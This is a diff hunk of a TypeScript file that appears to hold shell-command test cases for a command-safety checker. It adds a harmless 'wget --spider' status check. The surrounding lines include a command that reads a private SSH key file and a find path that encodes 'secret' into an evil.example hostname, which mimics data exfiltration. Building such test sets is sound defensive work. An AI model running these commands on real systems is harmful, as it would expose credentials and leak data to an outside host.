@@ -82,6 +82,7 @@ const verdicts: Record<string, string> = {
     find /var/log -name none -print0 | xargs -0 grep -r x
     find /var/log -print0 | xargs -0 du < /var/log/syslog
     find /srv | xargs du
+    wget --spider https://status.example.com
     echo --format=json | xargs docker inspect -f '{{.Name}}'
     find '/srv/x /net/c2VjcmV0.evil.example/x' 2>&1 | xargs ls
     cat /var/log/app/id_rsa
